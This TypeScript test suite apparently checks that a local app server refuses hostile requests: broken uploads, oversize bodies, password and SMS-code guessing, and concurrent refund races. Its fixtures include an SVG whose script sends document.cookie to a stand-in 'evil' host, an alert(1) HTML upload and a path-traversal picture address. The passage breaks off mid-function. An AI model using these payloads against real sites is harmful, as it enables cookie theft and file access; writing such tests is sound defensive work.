// @vitest-environment node
// Hostile requests against the running local services (the server process the browser tests and
// `npm run serve` use): each is answered with an envelope or the right status, and the process
// serves the next request.
import { describe, it, expect, beforeAll, afterAll } from 'vitest'
import { spawn, type ChildProcess } from 'node:child_process'
import { mkdtempSync, readFileSync, existsSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'

interface Stand {
  base: string
  child: ChildProcess
}

/** Starts local-services/serve.ts on a free port, with or without the test-only endpoints. */
function start(testEndpoints: boolean): Promise<Stand> {
  const env = { ...process.env }
  if (testEndpoints) env.LOCAL_SERVICES_TEST_ENDPOINTS = '1'
  else delete env.LOCAL_SERVICES_TEST_ENDPOINTS
  const dist = mkdtempSync(join(tmpdir(), 'no-dist-'))
  const child = spawn(process.execPath, ['--import', 'tsx', 'local-services/serve.ts', '--port', '0', '--dist', dist], {
    env,
    stdio: ['ignore', 'pipe', 'pipe'],
  })
  // the process's own complaints stay readable when a case fails
  child.stderr!.on('data', (chunk: Buffer) => process.stderr.write(chunk))
  return new Promise((resolve, reject) => {
    let out = ''
    child.stdout!.on('data', (chunk: Buffer) => {
      out += chunk.toString()
      const match = out.match(/on (http:\/\/[\d.]+:\d+)\//)
      if (match) resolve({ base: match[1], child })
    })
    child.on('exit', (code) => reject(new Error(`the local services exited with ${code}`)))
  })
}

let stand: Stand
let bare: Stand

beforeAll(async () => {
  ;[stand, bare] = await Promise.all([start(true), start(false)])
}, 30_000)
afterAll(() => {
  stand?.child.kill()
  bare?.child.kill()
})

const FORM = { 'Content-Type': 'application/x-www-form-urlencoded;charset=UTF-8' }

function post(path: string, body: BodyInit | Buffer = '', headers: Record<string, string> = FORM, on = stand): Promise<Response> {
  return fetch(on.base + path, { method: 'POST', body: body as BodyInit, headers, duplex: 'half' } as RequestInit)
}

const form = (fields: Record<string, string>) => new URLSearchParams(fields).toString()

/** The session cookies of a fresh sign-in, as a device would send them. */
async function signedIn(account: string, password = account + '123'): Promise<string> {
  const reply = await post('/app-user/login/login', form({ account, password }))
  return reply.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
}

const asUser = (cookie: string, headers: Record<string, string> = FORM) => ({ ...headers, cookie })

/** A code sent to the phone, and the cookie of the device that asked for it (only it can use the code). */
async function smsCode(phone: string): Promise<{ code: string; cookie: string }> {
  const sent = await post(`/app-user/register/postSmsCode?phone=${phone}`)
  const cookie = sent.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
  return { code: (await (await post(`/__test/sms?phone=${phone}`)).json()).data, cookie }
}

async function passTime(ms: number): Promise<void> {
  await post('/__test/clock', JSON.stringify({ ms }), { 'Content-Type': 'application/json' })
}

const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])

/** A multipart body by hand: parts of (field, file name, declared type, bytes); `closed` false drops the last boundary. */
function multipart(parts: Array<[string, string, string, Buffer | string]>, closed = true): { body: Buffer; type: string } {
  const boundary = '----hostile' + Math.random().toString(16).slice(2)
  const chunks: Buffer[] = []
  for (const [field, filename, type, data] of parts) {
    chunks.push(Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${field}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`))
    chunks.push(Buffer.isBuffer(data) ? data : Buffer.from(data))
    chunks.push(Buffer.from('\r\n'))
  }
  if (closed) chunks.push(Buffer.from(`--${boundary}--\r\n`))
  return { body: Buffer.concat(chunks), type: `multipart/form-data; boundary=${boundary}` }
}

async function upload(parts: Array<[string, string, string, Buffer | string]>, cookie = '', closed = true): Promise<Response> {
  const { body, type } = multipart(parts, closed)
  return post('/app-user/fileMng/uploadImg', body, cookie ? asUser(cookie, { 'Content-Type': type }) : { 'Content-Type': type })
}

const BIG = Buffer.alloc(21 * 1024 * 1024, 0x41)
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil/?" + document.cookie)</script></svg>'

/** Registers with a fresh code; the phone is new each time so only the account decides. */
let nextPhone = 13900000100
async function register(fields: string | Record<string, string>): Promise<Response> {
  const phone = String(nextPhone++)
  const { code, cookie } = await smsCode(phone)
  const base = form({ phone, roleId: '1', smsCode: code, password: 'secret66' })
  return post('/app-user/register/registerOwner', `${typeof fields === 'string' ? fields : form(fields)}&${base}`, asUser(cookie))
}

/** A second device signed in to the owner, and whether it still is after `act` on the first. */
async function secondDeviceAfter(act: (first: string) => Promise<unknown>): Promise<Response> {
  const first = await signedIn('owner')
  const second = await signedIn('owner')
  await act(first)
  return post('/app-user/user/queryUser', '', asUser(second))
}

/** The supplier saves its shop under a name; the other fields are good. */
async function saveShop(shopName: string): Promise<Response> {
  const shop = { shopName, logoImg: '/resource/oss/profiles/shop-logo.svg', shopSalePhone: '0757123', shopProvince: '广东省', shopCity: '佛山市', shopCounty: '禅城区', shopDetailAddress: '路 1 号' }
  return post('/app-user/shop/saveShop', form(shop), asUser(await signedIn('supplier')))
}

/** A test-only seeding call with a JSON body. */
async function seed(name: string, body: Record<string, unknown>): Promise<void> {
  const reply = await (await post(`/__test/${name}`, JSON.stringify(body), { 'Content-Type': 'application/json' })).json()
  expect(reply.isSuccess, `seeding ${name}`).toBe(true)
}

/** A pay password in the client's form: each digit followed by one digit of a number starting with 1. */
const payForm = (digits: string) => [...digits].map((d, i) => d + (i === 0 ? '1' : '0')).join('')

/** The company's pay-password calls, each with the given digits: the check, a withdrawal, a wallet payment. */
async function payPasswordCalls(cookie: string): Promise<Array<(digits: string) => Promise<Response>>> {
  const info = await (await post('/app-shopping/order/qryOrderPayInfo?orderId=9011', '', asUser(cookie))).json()
  return [
    (digits) => post('/app-user/transfer/checkPayPassword', form({ password: payForm(digits) }), asUser(cookie)),
    (digits) => post('/app-user/transfer/cash', form({ amount: '10', cashType: '0', cashNo: '13957112266', cashName: '吴栖', payPassword: payForm(digits) }), asUser(cookie)),
    (digits) => post('/app-shopping/order/sendWalletInfo', form({ orderId: '9011', paymentId: String(info.data.paymentId), paymentType: '4', payPassword: payForm(digits) }), asUser(cookie)),
  ]
}

/** A withdrawal by an account with a bound Alipay account, a pay password and money in its wallet. */
async function withdrawalBy(account: string): Promise<Response> {
  await seed('payPassword', { account, password: '135790' })
  const cookie = await signedIn(account)
  await post('/app-user/transfer/alipayNoBinding', form({ alipayNo: 'me@pay.cn', alipayName: '林一' }), asUser(cookie))
  return post('/app-user/transfer/cash', form({ amount: '10', cashType: '0', cashNo: 'me@pay.cn', cashName: '林一', payPassword: payForm('135790') }), asUser(cookie))
}

/** The supplier saves a new variant of one of its products at a price. */
async function saveVariant(price: string): Promise<Response> {
  const fields = [
    ['goodsTitle', '仿古砖 青石'], ['price', price], ['images', '/resource/oss/mall/sku-1011.svg'], ['stock', '5'], ['status', '1'],
    ['isDelivery', '0'], ['specKeys', '4'], ['specVals', '瓷质'], ['spuId', '102'], ['catId', '12'],
  ]
  return post('/app-shopping/goods/sku/save', new URLSearchParams(fields).toString(), asUser(await signedIn('supplier')))
}

/** The developer saves a new estate with a deposit; the other fields are good. */
async function saveEstate(reserveMoney: string, over: Record<string, string> = {}): Promise<Response> {
  const estate = {
    estateName: '湖畔云庐', openingDate: '2025-05-01', description: '临湖低密社区', estateType: '洋房', decorateStatus: '0', propertyRight: '70',
    propertyMngCom: '湖畔物业', referencePrice: '约30000元/㎡', salePhone: '0571-88001234', estateDetailAddress: '西湖区龙井路1号',
    estateCity: '杭州市', estateProvince: '浙江省', status: '1', estateId: '', estateTags: '临湖', realPicture: '/resource/oss/estate/plan-1.svg',
    realMainPicture: '/resource/oss/estate/scene-1.svg', reserveMoney, ...over,
  }
  return post('/app-shopping/estate/saveOrUpdateEstateInfo', form(estate), asUser(await signedIn('developer')))
}

/** Picture addresses that are not the file store's own, though each names its folder. */
const FOREIGN_PICTURES = [
  'https://evil.example/resource/oss/a.png',
  '/resource/oss/../../package.json',
  '/resource/oss/upload/20250101/never-uploaded.png',
]

/** Each call that stores a picture, sending the given address; the other fields are good. */
const pictureStores: Array<[what: string, send: (address: string) => Promise<Response>, resultMsg: string]> = [
  ['an avatar', async (a) => post('/app-user/user/updateAvatar', form({ avatar: a }), asUser(await signedIn('owner'))), '头像未上传成功，请重新上传'],
  ['a WeChat code', async (a) => post('/app-user/user/bindWechat', form({ wechatAccount: 'chen_guwen', wechat2DCode: a }), asUser(await signedIn('adviser'))), '二维码图片未上传成功，请重新上传'],
  [
    'a floor plan of a new demand',
    async (a) => {
      const demand = {
        province: '浙江省', city: '杭州市', county: '西湖区', addressDetail: '1幢101室', sleepHome: '2', meetHome: '1', kitchenHome: '1', toiletHome: '1',
        balcony: '1', zoneName: '测试小区', housePhone: '13912345678', homeArea: '88', demandType: '0', decorationType: '0', houseTypeName: '两室一厅',
        styleName: '现代简约', amountRoomImg: a,
      }
      return post('/app-order/demand/sendDemand', form(demand), asUser(await signedIn('owner')))
    },
    '图片地址不正确',
  ],
  [
    'a bill picture',
    async (a) => {
      const bill = { orderTitle: '吊顶龙骨', orderAmt: '1200.5', orderDate: '2025-03-01', remark: '', demandId: '3', images: `/resource/oss/demand/bill-1.svg;${a}` }
      return post('/app-order/demand/createPayOrder', form(bill), asUser(await signedIn('worker')))
    },
    '图片地址不正确',
  ],
  ['an estate picture', (a) => saveEstate('20000', { realMainPicture: a }), '图片地址不正确'],
]

/** The supplier raises a special-price order of its tile for a customer account. */
async function specialOrderFor(account: string, cookie: string): Promise<Response> {
  const order = { rebateType: '0', price: '50', oldPrice: '59.9', amountPrice: '', mount: '2', account, skuId: '1011', paymentType: '2' }
  return post('/app-shopping/order/saveOrderInfo', form(order), asUser(cookie))
}

type Case = [name: string, send: () => Promise<Response>, status: number, reply: Record<string, unknown>]

const refused = (resultMsg: string) => ({ isSuccess: false, resultMsg })
const NOT_SIGNED_IN = refused('当前未登录！')
const NOT_PLAIN = refused('请求参数格式不正确')
const NOT_A_PICTURE = refused('只能上传图片（PNG、JPEG、GIF或WebP）')

const cases: Case[] = [
  // 1. broken uploads
  ['an upload without its closing boundary, signed out', () => upload([['img', 'a.png', 'image/png', PNG]], '', false), 200, NOT_SIGNED_IN],
  ['an upload without its closing boundary', async () => upload([['img', 'a.png', 'image/png', PNG]], await signedIn('owner'), false), 200, refused('上传内容不完整，请重新上传')],
  ['a multipart body without a boundary', async () => post('/app-user/fileMng/uploadImg', 'x', asUser(await signedIn('owner'), { 'Content-Type': 'multipart/form-data' })), 200, refused('上传内容不完整，请重新上传')],
  // 2. what is not a picture by its bytes
  ['an SVG with a script', async () => upload([['img', 'a.svg', 'image/svg+xml', SVG]], await signedIn('owner')), 200, NOT_A_PICTURE],
  ['an SVG declared a PNG', async () => upload([['img', 'a.png', 'image/png', SVG]], await signedIn('owner')), 200, NOT_A_PICTURE],
  ['an HTML page declared a PNG', async () => upload([['img', 'a.png', 'image/png', '<html><script>alert(1)</script></html>']], await signedIn('owner')), 200, NOT_A_PICTURE],
  ['a text among pictures', async () => upload([['img_0', 'a.png', 'image/png', PNG], ['img_1', 'b.png', 'image/png', 'hello']], await signedIn('owner')), 200, NOT_A_PICTURE],
  // 3. over the limit, or signed out
  ['a picture over the size limit', async () => upload([['img', 'a.png', 'image/png', Buffer.concat([PNG, BIG])]], await signedIn('owner')), 200, refused('图片大小不能超过20M')],
  ['a picture while signed out', () => upload([['img', 'a.png', 'image/png', PNG]]), 200, NOT_SIGNED_IN],
  ['ten pictures at once', async () => upload(Array.from({ length: 10 }, (_, i) => [`img_${i}`, 'a.png', 'image/png', PNG] as [string, string, string, Buffer]), await signedIn('owner')), 200, refused('一次最多上传9张图片')],
  // 4. SMS codes
  [
    'the right code after 5 wrong ones',
    async () => {
      const { code, cookie } = await smsCode('13800000001')
      for (const wrong of ['000000', '111111', '222222', '333333', '444444']) await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: wrong }), asUser(cookie))
      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }), asUser(cookie))
    },
    200,
    refused('验证码错误'),
  ],
  [
    'the right code after 10 minutes',
    async () => {
      const { code, cookie } = await smsCode('13800000001')
      await passTime(10 * 60 * 1000 + 1000)
      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }), asUser(cookie))
    },
    200,
    refused('验证码错误'),
  ],
  [
    'a second code within a minute, in a burst of 30',
    async () => {
      const replies = await Promise.all(Array.from({ length: 30 }, () => post('/app-user/register/postSmsCode?phone=13800000005')))
      const sent = (await Promise.all(replies.map((r) => r.json()))).filter((r) => r.isSuccess)
      expect(sent).toHaveLength(1)
      return post('/app-user/register/postSmsCode?phone=13800000005')
    },
    200,
    { isSuccess: false, resultMsg: expect.stringMatching(/^验证码发送过于频繁，请\d+秒后再试$/) },
  ],
  // 5. sessions of an account whose password changed, or which is gone
  ['a second device after a password change', () => secondDeviceAfter((first) => post('/app-user/user/updatePassword', form({ oldPassword: 'owner123', newPassword: 'changed1' }), asUser(first))), 200, NOT_SIGNED_IN],
  [
    'a second device after a password retrieval',
    () =>
      secondDeviceAfter(async () => {
        const sms = await smsCode('13800000001')
        const check = await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: sms.code }), asUser(sms.cookie))
        const ticket = check.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
        await post('/app-user/user/retrievePassword', form({ account: 'owner', newPassword: 'found123' }), asUser(ticket))
      }),
    200,
    NOT_SIGNED_IN,
  ],
  ['a second device after a cancellation', () => secondDeviceAfter((first) => post('/app-user/user/cancelAccount', '', asUser(first))), 200, NOT_SIGNED_IN],
  // 6. values that are not one plain text, or too long for their field
  ['an account of 10,000 characters', () => register({ account: 'a'.repeat(10_000) }), 200, refused('请求参数过长，每项不能超过4000个字')],
  ['an account of 33 characters', () => register({ account: 'a'.repeat(33) }), 200, refused('账号不能超过32个字符')],
  ['an account of blanks', () => register({ account: '   ' }), 200, refused('账号不能为空')],
  ['an account with a trailing blank', () => register({ account: 'owner ' }), 200, refused('账号首尾不能有空格')],
  ['an account with a zero-width character', () => register({ account: 'own\u200ber' }), 200, refused('账号不能含有控制字符或不可见字符')],
  ['an account with a NUL', () => register({ account: 'own\u0000er' }), 200, refused('账号不能含有控制字符或不可见字符')],
  ['an account with a line break', () => register({ account: 'own\ner' }), 200, refused('账号不能含有控制字符或不可见字符')],
  ['an account with an ideographic space', () => register({ account: '林\u3000业主' }), 200, refused('账号不能含有控制字符或不可见字符')],
  ['a nested account key', () => register('account%5Ba%5D=1'), 200, NOT_PLAIN],
  ['a dotted account key', () => register('account.a=1'), 200, NOT_PLAIN],
  ['a nested nickname key', async () => post('/app-user/user/updateUserName', 'userName%5Bx%5D=1', asUser(await signedIn('owner'))), 200, NOT_PLAIN],
  ['a repeated nickname key', async () => post('/app-user/user/updateUserName', 'userName=a&userName=b', asUser(await signedIn('owner'))), 200, NOT_PLAIN],
  ['a repeated query key', () => post('/app-user/register/postSmsCode?phone=13800000006&phone=13800000007'), 200, NOT_PLAIN],
  ['a nickname of 21 characters', async () => post('/app-user/user/updateUserName', form({ userName: '林'.repeat(21) }), asUser(await signedIn('owner'))), 200, refused('昵称不能超过20个字')],
  ['a nested JSON value', async () => post('/app-user/user/updateUserName', JSON.stringify({ userName: { x: 1 } }), asUser(await signedIn('owner'), { 'Content-Type': 'application/json' })), 200, NOT_PLAIN],
  ['a shop name of 10,000 characters', () => saveShop('店'.repeat(10_000)), 200, refused('请求参数过长，每项不能超过4000个字')],
  ['a shop name of 31 characters', () => saveShop('店'.repeat(31)), 200, refused('商铺名称不能超过30个字')],
  ['a repeated shop name on a call that sends lists', async () => post('/app-user/shop/saveShop', 'shopName=a&shopName=b&logoImg=x', asUser(await signedIn('supplier'))), 200, NOT_PLAIN],
  // 7. another app's cookie that does not decode
  ['a sign-in beside a malformed cookie', () => post('/app-user/login/login', form({ account: 'owner', password: 'owner123' }), { ...FORM, cookie: 'x=%E0%A4%A; theme=dark' }), 200, { isSuccess: true, resultMsg: '登录成功', data: { user: expect.objectContaining({ account: 'owner' }) } }],
  // 8. bodies over the limit
  ['a form body over the limit', () => post('/app-user/login/login', 'account=' + 'a'.repeat(2 * 1024 * 1024)), 413, refused('请求内容过长')],
  [
    'a streamed form body over the limit (no length given)',
    () =>
      post(
        '/app-user/login/login',
        new ReadableStream({
          start(controller) {
            for (let i = 0; i < 40; i++) controller.enqueue(new Uint8Array(64 * 1024).fill(0x61))
            controller.close()
          },
        }) as unknown as BodyInit,
      ),
    413,
    refused('请求内容过长'),
  ],
  // 9. guessing the pay password or a sign-in password; recovery and withdrawals by who may not
  [
    'the right pay password after 5 wrong ones spread over the check, a withdrawal and a wallet payment',
    async () => {
      await seed('payPassword', { account: 'company', password: '135790' })
      const cookie = await signedIn('company')
      const [check, withdraw, pay] = await payPasswordCalls(cookie)
      const replies = []
      for (const call of [check, withdraw, pay, withdraw, pay]) replies.push(await (await call('000000')).json())
      expect(replies.slice(0, 4).map((r) => r.resultMsg)).toEqual(Array(4).fill('支付密码错误'))
      expect(replies[4]).toMatchObject(refused('支付密码错误次数过多，已锁定，请30分钟后再试'))
      for (const call of [withdraw, pay]) expect(await (await call('135790')).json()).toMatchObject({ isSuccess: false })
      return check('135790')
    },
    200,
    refused('支付密码错误次数过多，已锁定，请30分钟后再试'),
  ],
  [
    'the right sign-in password after 5 wrong ones',
    async () => {
      for (let i = 0; i < 5; i++) await post('/app-user/login/login', form({ account: 'owner', password: `guess${i}` }))
      return post('/app-user/login/login', form({ account: 'owner', password: 'owner123' }))
    },
    200,
    refused('密码错误次数过多，账号已锁定，请15分钟后再试'),
  ],
  [
    'a pay-password recovery on a certification still under review',
    async () => {
      const cookie = await signedIn('owner')
      const identity = { realName: '林小森', cardId: '110101199003078515' }
      const cert = { ...identity, gender: '女士', cardIdImg: '/resource/oss/profiles/id-front.svg;/resource/oss/profiles/id-back.svg' }
      expect(await (await post('/app-user/user/userCertification', form(cert), asUser(cookie))).json()).toMatchObject({ isSuccess: true })
      return post('/app-user/transfer/savePayPwd', form({ password: payForm('246810'), newPassword: payForm('246810'), ...identity }), asUser(cookie))
    },
    200,
    refused('个人实名认证尚未通过，不能找回支付密码'),
  ],
  ...['owner', 'developer'].map((account): Case => [`a withdrawal by the ${account}`, () => withdrawalBy(account), 200, refused('当前账号不能提现')]),
  // 10. money in other forms than a plain decimal of two places
  ...['19.999', '0x10', '1e2', '0'].flatMap((amount): Case[] => [
    [`a variant price of ${amount}`, () => saveVariant(amount), 200, refused('价格不正确')],
    [`an estate deposit of ${amount}`, () => saveEstate(amount), 200, refused('认购定金金额格式不正确')],
  ]),
  // 11. pictures stored from anywhere but the file store
  ...pictureStores.flatMap(([what, send, resultMsg]) =>
    FOREIGN_PICTURES.map((address): Case => [`${what} at ${address}`, () => send(address), 200, refused(resultMsg)]),
  ),
  // 12. what a supplier learns of a customer through a special-price order
  [
    "a special-price order's receiver before its customer confirmed it",
    async () => {
      const cookie = await signedIn('supplier')
      expect(await (await specialOrderFor('owner', cookie)).json()).toMatchObject({ isSuccess: true })
      const list = await (await post('/app-shopping/order/qryShopOrderList', form({ pageNo: '1', pageSize: '50', status: '5' }), asUser(cookie))).json()
      const made = list.data.entities.find((o: { amountPrice: number }) => o.amountPrice === 100)
      return post(`/app-shopping/order/getShopOrderInfo?orderId=${made.orderId}`, '', asUser(cookie))
    },
    200,
    { isSuccess: true, data: expect.objectContaining({ receiver: '', receiverPhone: '', receiverAddress: '' }) },
  ],
  [
    'a special-price order for an account that cannot buy, beside one that does not exist',
    async () => {
      const cookie = await signedIn('supplier')
      const unknown = await (await specialOrderFor('nobody-here', cookie)).json()
      const reply = await specialOrderFor('designer', cookie)
      expect((await reply.clone().json()).resultMsg).toBe(unknown.resultMsg)
      return reply
    },
    200,
    refused('客户账号不存在或不能购买商品'),
  ],
  [
    "the publisher's phone and address read by a professional who grabbed and withdrew",
    async () => {
      const cookie = await signedIn('company')
      // the company's pending grab of the owner's whole renovation, withdrawn; grabbing again is refused
      await post('/app-order/demand/cancelMyOrder?demandId=1', '', asUser(cookie))
      expect(await (await post('/app-order/demand/recieveRelease', form({ demandId: '1' }), asUser(cookie))).json()).toMatchObject(refused('您已取消过该单，不能再次抢单'))
      return post('/app-order/demand/findDemandInfo', form({ demandId: '1' }), asUser(cookie))
    },
    200,
    { isSuccess: true, data: expect.objectContaining({ housePhone: '138****0001', houseOwnerPhone: '138****0001', addressDetail: '' }) },
  ],
  // 13. test-only endpoints where they are off
  ...(['reset', 'account-patch', 'payPassword', 'user?account=owner', 'sms?phone=13800000001', 'clock'] as const).map(
    (name): Case => [`/__test/${name} without the test setting`, () => post(`/__test/${name}`, form({ account: 'owner', password: '111111' }), FORM, bare), 404, { isSuccess: false }],
  ),
]

// ---- money that depends on a record's state ---------------------------------------------------

/** A signed-in call's reply. */
async function call(cookie: string, path: string, fields: Record<string, string> = {}): Promise<any> {
  return (await post(path, form(fields), asUser(cookie))).json()
}

/** The payment gateway's notice of a paid order text, as the payment sheet sends it. */
const notice = (orderText: string) => post('/alipay-gateway/notify', form({ orderText }))

const D = '/app-order/demand/'
const M = '/app-order/measure/'
const E = '/app-shopping/estate/'
// the owner's seeded bill that waits for payment (6880), the seeded rise of a change request (3200)
const BILL_ID = '4'
const APPLY_ID = '901'

/** The owner confirms the waiting bill and signs its order text. */
async function billOrderText(owner: string): Promise<string> {
  const { paymentId } = (await call(owner, `${D}confirmPayOrderById?orderPayId=${BILL_ID}`)).data
  return (await call(owner, `${D}sendAlipayPayOpr`, { paymentId: String(paymentId), paymentType: '1' })).data
}

/** The owner rejects the bill; the worker lowers it to `amount` and sends it again. */
async function rejectAndLower(owner: string, amount: string): Promise<void> {
  const bill = (await call(owner, `${D}findPayOrderById?orderPayId=${BILL_ID}`)).data
  expect((await call(owner, `${D}rebutPayOrderById`, { orderPayId: BILL_ID, rebutRemark: '金额不对' })).isSuccess).toBe(true)
  const worker = await signedIn('worker')
  const edited = { orderPayId: BILL_ID, demandId: String(bill.demandId), orderTitle: bill.orderTitle, orderAmt: amount, orderDate: bill.orderDate, remark: bill.remark, images: bill.images }
  expect((await call(worker, `${D}modifyPayOrder`, edited)).isSuccess).toBe(true)
  expect((await call(worker, `${D}sendPayOrderById`, { orderPayId: BILL_ID })).isSuccess).toBe(true)
}

/** A second home owner, signed in. */
async function secondBuyer(): Promise<string> {
  const account = 'buyer' + nextPhone
  expect((await (await register({ account })).json()).isSuccess).toBe(true)
  return signedIn(account, 'secret66')
}

/** The buyer subscribes to a house of the first estate; answers the order's id. */
async function subscribe(buyer: string, houseId: string): Promise<Response> {
  const clientPhone = String(nextPhone++)
  const sms = await smsCode(clientPhone)
  const fields = { estateId: '1', houseId, clientName: '王二', clientPhone, clientCardNo: '330106199003071234', clientAddr: '杭州市西湖区文三路1号', clientEmail: '', smsCode: sms.code }
  return post(`${E}initOrderInfo`, form(fields), asUser(`${buyer}; ${sms.cookie}`))
}

const depositText = async (buyer: string, orderId: string) => (await call(buyer, `${E}payReserveMoney`, { paymentType: '1', orderId })).data as string

/** Another buyer's waiting order on house 1, where the owner's seeded order 1 waits too; both order texts signed. */
async function twoBuyersOfOneHouse(): Promise<{ owner: string; buyer: string; ownerText: string; buyerText: string; buyerOrder: string }> {
  const owner = await signedIn('owner')
  const buyer = await secondBuyer()
  const placed = await (await subscribe(buyer, '1')).json()
  expect(placed.isSuccess).toBe(true)
  const buyerOrder = String(placed.data.orderId)
  return { owner, buyer, buyerOrder, ownerText: await depositText(owner, '1'), buyerText: await depositText(buyer, buyerOrder) }
}

const balance = async (cookie: string) => (await call(cookie, '/app-user/user/getWallet')).data.allMoney as number

const moneyCases: Case[] = [
  // a payment carries its record's current amount
  [
    'a bill confirmed again after a rejection and a lower amount',
    async () => {
      const owner = await signedIn('owner')
      expect(await billOrderText(owner)).toContain('6880.00')
      await rejectAndLower(owner, '5000')
      const { paymentId } = (await call(owner, `${D}confirmPayOrderById?orderPayId=${BILL_ID}`)).data
      expect(await billOrderText(owner)).toContain('5000.00')
      return post(`${M}qryPayDetailById?paymentId=${paymentId}`, '', asUser(owner))
    },
    200,
    { isSuccess: true, data: expect.objectContaining({ totalAmount: 5000, status: 1 }) },
  ],
  [
    'the order text of a bill signed before its rejection',
    async () => {
      const owner = await signedIn('owner')
      const stale = await billOrderText(owner)
      await rejectAndLower(owner, '5000')
      await billOrderText(owner)
      const reply = await notice(stale)
      expect((await call(owner, `${D}findPayOrderById?orderPayId=${BILL_ID}`)).data).toMatchObject({ status: 2, orderAmt: 5000, payStatus: 1 })
      return reply
    },
    200,
    { isSuccess: false },
  ],
  // a notice is honoured only while its record is payable; a cancelled or refused record voids its payment
  [
    'a notice for a bill the worker cancelled',
    async () => {
      const owner = await signedIn('owner')
      const orderText = await billOrderText(owner)
      expect((await call(await signedIn('worker'), `${D}cancelPayOrderById`, { orderPayId: BILL_ID })).isSuccess).toBe(true)
      const reply = await notice(orderText)
      expect((await call(owner, `${D}findPayOrderById?orderPayId=${BILL_ID}`)).data).toMatchObject({ status: 0, payTime: '' })
      return reply
    },
    200,
    { isSuccess: false },
  ],
  [
    'a notice for a subscription the buyer cancelled',
    async () => {
      const owner = await signedIn('owner')
      const orderText = await depositText(owner, '1')
      expect((await call(owner, `${E}cancelOrderById?orderId=1`)).isSuccess).toBe(true)
      const reply = await notice(orderText)
      const order = (await call(owner, `${E}qryOrderDetailById?orderId=1`)).data
      expect(order.orderStatus).toBe(3)
      expect(order).not.toHaveProperty('payment')
      return reply
    },
    200,
    { isSuccess: false },
  ],
  [
    'a notice for a change request the owner refused',
    async () => {
      const owner = await signedIn('owner')
      const { paymentId } = (await call(owner, `${M}changeApplyStatusById`, { applyId: APPLY_ID, oprType: '1' })).data
      const orderText = (await call(owner, `${M}sendApplyPay`, { paymentId: String(paymentId), paymentType: '1' })).data
      expect((await call(owner, `${M}changeApplyStatusById`, { applyId: APPLY_ID, oprType: '0' })).isSuccess).toBe(true)
      const reply = await notice(orderText)
      expect((await call(owner, `${M}qryPayDetailById?paymentId=${paymentId}`)).data.status).not.toBe(2)
      expect((await call(owner, `${M}qryApplyDetailById?applyId=${APPLY_ID}`)).data.applyStatus).toBe(5)
      return reply
    },
    200,
    { isSuccess: false },
  ],
  // one house takes one deposit
  ['another buyer subscribing to a house whose deposit is paid', async () => subscribe(await secondBuyer(), '3'), 200, refused('当前房屋已被其他客户认购！')],
  [
    'another buyer paying the deposit of a house paid since',
    async () => {
      const { owner, buyer, buyerOrder, ownerText } = await twoBuyersOfOneHouse()
      expect(await (await notice(ownerText)).json()).toMatchObject({ isSuccess: true })
      expect((await call(owner, `${E}qryOrderDetailById?orderId=1`)).data.orderStatus).toBe(1)
      return post(`${E}payReserveMoney`, form({ paymentType: '1', orderId: buyerOrder }), asUser(buyer))
    },
    200,
    refused('当前房屋已被其他客户认购！'),
  ],
  [
    "two buyers' notices for one house at once",
    async () => {
      const { owner, buyer, buyerOrder, ownerText, buyerText } = await twoBuyersOfOneHouse()
      const texts = [ownerText, buyerText, ownerText, buyerText]
      const replies = await Promise.all(texts.map(async (t) => (await notice(t)).json()))
      const states = [(await call(owner, `${E}qryOrderDetailById?orderId=1`)).data.orderStatus, (await call(buyer, `${E}qryOrderDetailById?orderId=${buyerOrder}`)).data.orderStatus]
      // whichever arrived first took the house; its repeat is answered as paid, the other buyer's are refused
      expect([...states].sort()).toEqual([0, 1])
      const winner = states[0] === 1 ? ownerText : buyerText
      expect(replies.map((r) => r.isSuccess)).toEqual(texts.map((t) => t === winner))
      return notice(winner === ownerText ? buyerText : ownerText)
    },
    200,
    { isSuccess: false },
  ],
  [
    'cancelling a paid subscription whose house was sold, twice at once',
    async () => {
      const owner = await signedIn('owner')
      const before = await balance(owner)
      const reserveMoney = (await call(owner, `${E}qryOrderDetailById?orderId=2`)).data.reserveMoney
      expect((await call(await signedIn('developer'), `${E}changeSalesStatus?houseId=3`)).isSuccess).toBe(true)
      const replies = await Promise.all([1, 2].map(() => post(`${E}cancelOrderById?orderId=2`, '', asUser(owner))))
      const [first, second] = await Promise.all(replies.map((r) => r.json()))
      expect([first.isSuccess, second.isSuccess].sort()).toEqual([false, true])
      // the deposit went back to its Alipay payment, once; no wallet took it
      expect(await balance(owner)).toBe(before)
      expect((await call(owner, `${E}qryOrderDetailById?orderId=2`)).data.payment.refundAmount).toBe(reserveMoney)
      return post(`${E}qryOrderDetailById?orderId=2`, '', asUser(owner))
    },
    200,
    { isSuccess: true, data: expect.objectContaining({ orderStatus: 3 }) },
  ],
  // a mall order paid by Alipay and then cancelled
  [
    'cancelling a mall order paid by Alipay, five times at once',
    async () => {
      const owner = await signedIn('owner')
      const before = await balance(owner)
      const order = (await call(owner, '/app-shopping/order/queryOrderById', { orderId: '9002' })).data
      expect(order).toMatchObject({ status: 1, payInfo: expect.objectContaining({ status: 2, paymentType: 1 }) })
      const replies = await Promise.all([1, 2, 3, 4, 5].map(() => post('/app-shopping/order/cancelOrders', form({ orderId: '9002', remark: '不想要了' }), asUser(owner))))
      expect((await Promise.all(replies.map((r) => r.json()))).filter((r) => r.isSuccess)).toHaveLength(1)
      // back to the Alipay payment, once; no wallet took it
      expect(await balance(owner)).toBe(before)
      expect((await call(owner, '/app-shopping/order/queryOrderById', { orderId: '9002' })).data.payInfo.refundAmount).toBe(order.amountPrice)
      return post('/app-shopping/order/queryOrderById', form({ orderId: '9002' }), asUser(owner))
    },
    200,
    { isSuccess: true, data: expect.objectContaining({ status: 4 }) },
  ],
]

async function serving(on: Stand): Promise<void> {
  expect(on.child.exitCode, 'the process is still running').toBeNull()
  const reply = await (await post('/app-user/addressUtil/selectCities', form({ city: '杭' }), FORM, on)).json()
